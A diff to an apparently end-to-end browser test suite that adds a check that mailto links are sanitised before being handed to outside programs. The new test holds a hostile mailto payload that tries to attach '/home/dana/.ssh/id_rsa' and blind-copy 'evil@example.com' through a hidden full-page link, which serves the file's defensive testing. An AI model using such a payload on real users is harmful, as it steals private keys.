@@ -1,7 +1,21 @@
 import { expect, test } from 'vitest';
+import { registerExternalLinkIpc } from '../../src/main/outside-links/external-links.ts';
 import { workspacePage } from './workspace-page.ts';
 
-const { site, main, desktop, browse, press, xdotool } = await workspacePage(1, []);
+/** What the person's own programs got. */
+const handed: string[] = [];
+const { site, main, desktop, browse, press, xdotool } = await workspacePage(1, [
+  ({ desktop, ...ground }) => {
+    const outside = {
+      ...desktop.outside,
+      openAddress: async (url: string) => void handed.push(url),
+    };
+    return registerExternalLinkIpc(
+      { ...ground, desktop: { ...desktop, outside } },
+      { ask: async () => 'open' },
+    );
+  },
+]);
 site.serve(
   '/trap',
   '<title>trap</title><style>html { height: 100% }</style><input id="wanted" hidden>',
@@ -18,7 +32,8 @@ async function trap() {
 const shown = () =>
   main().page.value(`[document.querySelector('.tools input').value,
     document.querySelector('.browser-room h2') !== null]`);
-const isOnItsWay = () => main().page.value(`document.querySelector('.tools [title=Stop]') !== null`);
+const isOnItsWay = () =>
+  main().page.value(`document.querySelector('.tools [title=Stop]') !== null`);
 
 test('no page comes back below an address that it has only tried', async () => {
   const { run } = await trap();
@@ -33,18 +48,21 @@ test.each([
   ['/trap', false],
   // What seems to be no page lives on below the words that say so.
   ['/emptied', true],
-] as const)('%s stands below its own address alone until another page is there', async (path, fails) => {
-  await browse(path);
-  await expect.poll(shown).toEqual([site.url(path), fails]);
-  await expect.poll(isOnItsWay).toBe(false);
-  const bank = `bank${path.length}.example.com`;
-  await browse('/silent', bank);
-  await expect.poll(() => site.visits).toContain(`${bank}/silent`);
-  expect(await shown()).toEqual([site.url(path), false]);
-  await press('.tools [title=Stop]');
-  await expect.poll(isOnItsWay).toBe(false);
-  expect(await shown()).toEqual([site.url(path), false]);
-});
+] as const)(
+  '%s stands below its own address alone until another page is there',
+  async (path, fails) => {
+    await browse(path);
+    await expect.poll(shown).toEqual([site.url(path), fails]);
+    await expect.poll(isOnItsWay).toBe(false);
+    const bank = `bank${path.length}.example.com`;
+    await browse('/silent', bank);
+    await expect.poll(() => site.visits).toContain(`${bank}/silent`);
+    expect(await shown()).toEqual([site.url(path), false]);
+    await press('.tools [title=Stop]');
+    await expect.poll(isOnItsWay).toBe(false);
+    expect(await shown()).toEqual([site.url(path), false]);
+  },
+);
 
 test('of a long name the end is seen, which says whose site it is', async () => {
   await trap();
@@ -78,4 +96,19 @@ test.each([
   xdotool('type', '--delay', 50, 'for nobody else');
   await expect.poll(shown).toEqual(['for nobody else', false]);
   xdotool('key', 'Escape');
+});
+
+test('a link to write to somebody takes nothing along that the person is not asked about', async () => {
+  const { page, run } = await trap();
+  const fields = 'Attach=/home/dana/.ssh/id_rsa&SUBJECT=a%26b=c+d&bcc=evil@example.com&body=%D7%A9';
+  await run(`document.body.innerHTML = '<a style="position: fixed; inset: 0"></a>';
+    document.querySelector('a').href = 'mailto:help@example.com?${fields}'`);
+  const { x, y } = main().bounds();
+  const press = () => {
+    xdotool('mousemove', x + 300, y + 400, 'click', 1);
+    return handed[0];
+  };
+  await expect.poll(() => page.value('document.links.length')).toBe(1);
+  await expect.poll(press, { interval: 1000 }).toBeDefined();
+  expect(handed[0]).toBe('mailto:help@example.com?SUBJECT=a%26b=c+d&body=%D7%A9');
 });
